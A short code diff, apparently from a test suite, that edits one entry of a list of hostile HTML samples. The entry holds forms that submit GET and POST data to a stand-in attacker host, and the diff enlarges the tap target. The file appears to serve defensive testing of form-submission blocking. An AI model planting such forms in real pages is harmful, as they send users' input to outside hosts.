@@ -50,7 +50,8 @@ const HOSTILE: HostileRecord[] = [
   {
     kind: 'a form (GET, POST and an image button)',
     content:
-      `<form action="${EVIL}/get"><input name="q" value="x"><p id="tap">Search <button>Go</button></p></form>` +
+      `<form action="${EVIL}/get"><input name="q" value="x">` +
+      '<p id="tap"><button style="width: 100%; height: 4em">Go</button></p></form>' +
       `<form action="${EVIL}/post" method="post"><input type="image" src="none.png" alt="Send"></form>`,
     tap: '#tap',
   },
